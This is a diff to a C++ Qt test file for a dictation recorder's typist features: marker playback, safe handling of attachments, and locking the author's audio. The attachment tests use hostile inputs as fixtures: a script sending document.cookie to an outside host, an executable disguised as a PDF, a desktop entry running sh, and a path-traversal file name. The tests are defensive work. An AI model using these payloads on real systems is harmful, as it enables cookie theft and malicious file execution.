@@ -9,6 +9,8 @@
 #include "recorder/recorder.h"
 #include "recorder/recorderhost.h"
 #include "recorder/recordersettings.h"
+#include "recorder/recording.h"
+#include "functions/catalogue.h"
 
 #include "device/dpmdriver.h"
 #include "devicecontrol/simulateddevice.h"
@@ -22,6 +24,7 @@
 #include <QClipboard>
 #include <QDesktopServices>
 #include <QDir>
+#include <QDirIterator>
 #include <QFile>
 #include <QGuiApplication>
 #include <QImage>
@@ -147,13 +150,15 @@ private Q_SLOTS:
 
     void cueSoundsWhereTheMarkerIs_data();
     void cueSoundsWhereTheMarkerIs();
-    void markersAfterAStopAreMetAgain();
+    void markersReachedOncePerPlayThrough();
+    void attachmentsOpenOnlyWhenAsked_data();
+    void attachmentsOpenOnlyWhenAsked();
     void outboxListsWorkWaiting();
     void historyEntryReadsBack_data();
     void historyEntryReadsBack();
     void sendBackNeverOverwrites_data();
     void sendBackNeverOverwrites();
-    void typistDoesNotRecord();
+    void typistCannotChangeTheAudio();
     void roundTripOnTheFootSwitch();
 
 private:
@@ -282,28 +287,127 @@ void TestTypist::cueSoundsWhereTheMarkerIs()
     }
 }
 
-void TestTypist::markersAfterAStopAreMetAgain()
+void TestTypist::markersReachedOncePerPlayThrough()
 {
     SetRecorderSetting(QStringLiteral("AutoRewindSeconds"), QStringLiteral("1"));
     const QString path = folder(QStringLiteral("outbox/letter.mkf"));
     QVERIFY(makeSentFile(path, 3, { { 300, QStringLiteral("note") } }).isEmpty());
     QVERIFY(m_recorder->openFile(path));
     QSignalSpy reached(m_recorder.get(), &Recorder::markerReached);
-    press(2, 0);
-    QTRY_COMPARE_WITH_TIMEOUT(reached.size(), 1, 5000);
-    QTRY_VERIFY_WITH_TIMEOUT(m_recorder->status().positionMs > 700, 5000);
-    press(3); // let go: stops, steps back a second, before the marker
-    QCOMPARE(m_recorder->state(), Transport::Stopped);
-    QVERIFY(m_recorder->status().positionMs <= 300);
-    press(2, 0); // playing again meets it again
-    QTRY_COMPARE_WITH_TIMEOUT(reached.size(), 2, 5000);
-    press(3);
-    // Stopped before it is heard, a marker queued for the speaker is not reached.
+    for (int stop = 0; stop < 2; ++stop) {
+        press(2, 0);
+        QTRY_VERIFY_WITH_TIMEOUT(m_recorder->status().positionMs > 700, 5000);
+        press(3); // let go: stops, steps back a second, before the marker
+        QCOMPARE(m_recorder->state(), Transport::Stopped);
+        QVERIFY(m_recorder->status().positionMs <= 300);
+    }
+    // Played past it twice, the clipboard was given its contents once.
+    QCOMPARE(reached.size(), 1);
+
+    // From the beginning the file is played through anew; stopped before
+    // it is heard, a marker queued for the speaker is not reached.
+    m_recorder->toBeginning();
     m_recorder->setPositionMs(100);
     press(2, 20);
     press(3);
     QTest::qWait(300);
-    QCOMPARE(reached.size(), 2);
+    QCOMPARE(reached.size(), 1);
+    press(2, 0);
+    QTRY_COMPARE_WITH_TIMEOUT(reached.size(), 2, 5000);
+    press(3);
+}
+
+void TestTypist::attachmentsOpenOnlyWhenAsked_data()
+{
+    QTest::addColumn<QString>("name"); // as the sender stored it
+    QTest::addColumn<QByteArray>("bytes");
+    QTest::addColumn<QString>("answer"); // to the question; "-": none may come
+    QTest::addColumn<QString>("opened"); // the file's name as opened; empty: not opened
+    QTest::addColumn<QString>("type");   // named in the announcement
+    const QByteArray elf = QByteArray("\x7F" "ELF\x02\x01\x01", 7) + QByteArray(100, '\0');
+    const QByteArray html = "<!doctype html><html><script>location='http://x/'+document.cookie</script></html>";
+    QTest::newRow("text opens") << "Befund.txt" << QByteArray("Bed 4.\n") << "-" << "Befund.txt" << "plain text";
+    QTest::newRow("program named as a PDF: never") << "invoice.pdf" << elf << "-" << "" << "ELF executable";
+    QTest::newRow("desktop entry as text: never") << "notes.txt" << QByteArray("[Desktop Entry]\nExec=sh\n") << "-" << ""
+                                                   << "desktop entry";
+    QTest::newRow("web page, the typist says no") << "page.html" << html << "no" << "" << "HTML page";
+    QTest::newRow("web page, the typist says yes") << "page.html" << html << "yes" << "page.html" << "HTML page";
+    QTest::newRow("script name, text inside, yes: opened as text") << "../../bin/evil.sh" << QByteArray("echo hi\n") << "yes"
+                                                                   << "evil.txt" << "plain text";
+}
+
+void TestTypist::attachmentsOpenOnlyWhenAsked()
+{
+    QFETCH(QString, name);
+    QFETCH(QByteArray, bytes);
+    QFETCH(QString, answer);
+    QFETCH(QString, opened);
+    QFETCH(QString, type);
+    const QString path = folder(QStringLiteral("outbox/letter.mkf"));
+    QVERIFY(makeSentFile(path, 1, {}).isEmpty());
+    const QString source = folder(QStringLiteral("attached"));
+    {
+        QFile file(source);
+        QVERIFY(file.open(QIODevice::WriteOnly));
+        file.write(bytes);
+    }
+    QByteArray markerKey(80, '\0');
+    {
+        const MKFKey key = OpenMKFFile(QFile::encodeName(path).constData());
+        QVERIFY(key != 0);
+        QCOMPARE(AddMarker(key, 500, MKF_MARKER_NONE, "", nullptr, markerKey.data(), std::int32_t(markerKey.size())), MKF_OK);
+        QCOMPARE(AddAttachmentFromFile(key, markerKey.constData(), MKF_MARKER_FILE, QFile::encodeName(source).constData(),
+                                       name.toUtf8().constData()),
+                 MKF_OK);
+        QCOMPARE(SaveMKFFile(key), MKF_OK);
+        CloseMKFFile(key);
+    }
+    const QString marker = QString::fromUtf8(markerKey.constData());
+    QVERIFY(m_recorder->openFile(path));
+
+    MarkerDelivery delivery(*m_recorder);
+    const QString attachments = folder(QStringLiteral("attachments"));
+    delivery.setAttachmentFolder(attachments);
+    delivery.setOpenAttachments(true);
+    OpenedFiles desktop;
+    QDesktopServices::setUrlHandler(QStringLiteral("file"), &desktop, "open");
+    const auto unsetHandler = qScopeGuard([] { QDesktopServices::unsetUrlHandler(QStringLiteral("file")); });
+    QStringList questions;
+    delivery.setAsker([&](const QString &question, std::function<void(bool)> reply) {
+        questions << question;
+        reply(answer == QLatin1String("yes"));
+    });
+    QStringList said;
+    connect(&delivery, &MarkerDelivery::attachmentHandled, this, [&](const QString &, const QString &line) { said << line; });
+
+    // Reached in playback, it is announced with its real type, not opened.
+    const QString line = delivery.deliver(marker);
+    QVERIFY2(line.contains(type), qPrintable(line));
+    QVERIFY(desktop.urls.isEmpty());
+
+    delivery.openAttachment(marker);
+    QCOMPARE(said.size(), 1);
+    QCOMPARE(questions.size(), answer == QLatin1String("-") ? 0 : 1);
+    if (!questions.isEmpty())
+        QVERIFY2(questions[0].contains(type), qPrintable(questions[0]));
+    if (opened.isEmpty()) {
+        QVERIFY2(desktop.urls.isEmpty(), qPrintable(said[0]));
+        QVERIFY2(said[0].startsWith(QLatin1String("not opened")), qPrintable(said[0]));
+    } else {
+        QCOMPARE(desktop.urls.size(), 1);
+        const QFileInfo written(desktop.urls[0].toLocalFile());
+        QCOMPARE(written.fileName(), opened);
+        QVERIFY2(written.absoluteFilePath().startsWith(QFileInfo(attachments).absoluteFilePath() + QLatin1Char('/')),
+                 qPrintable(written.absoluteFilePath()));
+        QCOMPARE(desktop.contents[0], bytes);
+    }
+    // Only this user can reach what was written; a program was not kept.
+    QCOMPARE(QFileInfo(attachments).permissions() & (QFileDevice::ReadGroup | QFileDevice::ReadOther | QFileDevice::ExeOther),
+             QFileDevice::Permissions());
+    if (type == QLatin1String("ELF executable") || type == QLatin1String("desktop entry")) {
+        QDirIterator files(attachments, QDir::Files, QDirIterator::Subdirectories);
+        QVERIFY2(!files.hasNext(), qPrintable(files.hasNext() ? files.next() : QString()));
+    }
 }
 
 void TestTypist::outboxListsWorkWaiting()
@@ -450,16 +554,55 @@ void TestTypist::sendBackNeverOverwrites()
     back.MKF_CloseFile();
 }
 
-void TestTypist::typistDoesNotRecord()
+void TestTypist::typistCannotChangeTheAudio()
 {
+    // A file with an edit to undo and one to redo: two takes, the second undone.
     const QString path = folder(QStringLiteral("outbox/letter.mkf"));
-    QVERIFY(makeSentFile(path, 1, {}).isEmpty());
+    QVERIFY(makeSentFile(path, 0, {}).isEmpty());
+    {
+        const MKFKey key = OpenMKFFile(QFile::encodeName(path).constData());
+        QVERIFY(key != 0);
+        Recording takes(key, RecordingFormat());
+        const QByteArray second(takes.format().bytesPerSecond(), '\x10');
+        QString error;
+        for (int take = 0; take < 2; ++take) {
+            QVERIFY2(takes.begin(RecordMode::Append, takes.lengthFrames(), &error), qPrintable(error));
+            QVERIFY2(takes.append(second.constData(), second.size(), &error), qPrintable(error));
+            takes.end();
+        }
+        QVERIFY(takes.undo());
+        QVERIFY2(takes.save(&error), qPrintable(error));
+        CloseMKFFile(key);
+    }
     QVERIFY(m_recorder->openFile(path));
-    QSignalSpy messages(m_recorder.get(), &Recorder::message);
+    const RecorderStatus before = m_recorder->status();
+    QCOMPARE(before.lengthMs, 1000);
+    QCOMPARE(before.undoCount, 1);
+    QCOMPARE(before.redoCount, 1);
+    QVERIFY(!m_recorder->audioLockedReason().isEmpty());
+
+    QStringList said;
+    connect(m_recorder.get(), &Recorder::message, this, [&](const QString &text) { said << text; });
     QVERIFY(!m_recorder->startRecording(true));
+    QVERIFY(!m_recorder->undo());
+    QVERIFY(!m_recorder->redo());
+    m_recorder->cycleMode();
+    m_recorder->setMode(RecordMode::Insert);
+    // The functions as a button assigned them performs them.
+    for (const qint16 function : { qint16(BS_RECORD), qint16(BS_UNDO), qint16(BS_REDO), qint16(BS_INSERT) })
+        m_host->performFunction(function, ButtonOptions {}, QStringLiteral("SpeechmikeF1"));
+    QCOMPARE(said.size(), 9);
+    for (const QString &text : said)
+        QVERIFY2(text.contains(QLatin1String("a typist cannot change the author's recording")), qPrintable(text));
+
     QCOMPARE(m_recorder->state(), Transport::Stopped);
-    QCOMPARE(m_recorder->status().lengthMs, 1000);
-    QVERIFY(!messages.isEmpty());
+    QCOMPARE(m_recorder->mode(), RecordMode::Overwrite);
+    m_recorder->closeFile();
+    QVERIFY(m_recorder->openFile(path));
+    const RecorderStatus after = m_recorder->status();
+    QCOMPARE(after.lengthMs, before.lengthMs);
+    QCOMPARE(after.undoCount, before.undoCount);
+    QCOMPARE(after.redoCount, before.redoCount);
 }
 
 void TestTypist::roundTripOnTheFootSwitch()
@@ -535,6 +678,11 @@ void TestTypist::roundTripOnTheFootSwitch()
     QVERIFY2(seen[1].html.contains(QLatin1String("<b>5 mg</b>")), qPrintable(seen[1].html));
     // Sending made the bitmap a PNG: the pixels are the capture's own.
     QCOMPARE(seen[2].image.convertToFormat(QImage::Format_RGB32), capture());
+    // The attachment is announced with its real type; the typist opens it.
+    QVERIFY2(seen[3].line.contains(QLatin1String("\"Ward notes.txt\", plain text")), qPrintable(seen[3].line));
+    QCOMPARE(opened.urls.size(), 0);
+    QCOMPARE(delivery.lastAttachment().isEmpty(), false);
+    delivery.openAttachment(delivery.lastAttachment());
     QCOMPARE(opened.urls.size(), 1);
     QCOMPARE(QFileInfo(opened.urls[0].toLocalFile()).fileName(), QStringLiteral("Ward notes.txt"));
     QCOMPARE(opened.contents[0], QByteArray("Bed 4: check the dose.\n"));
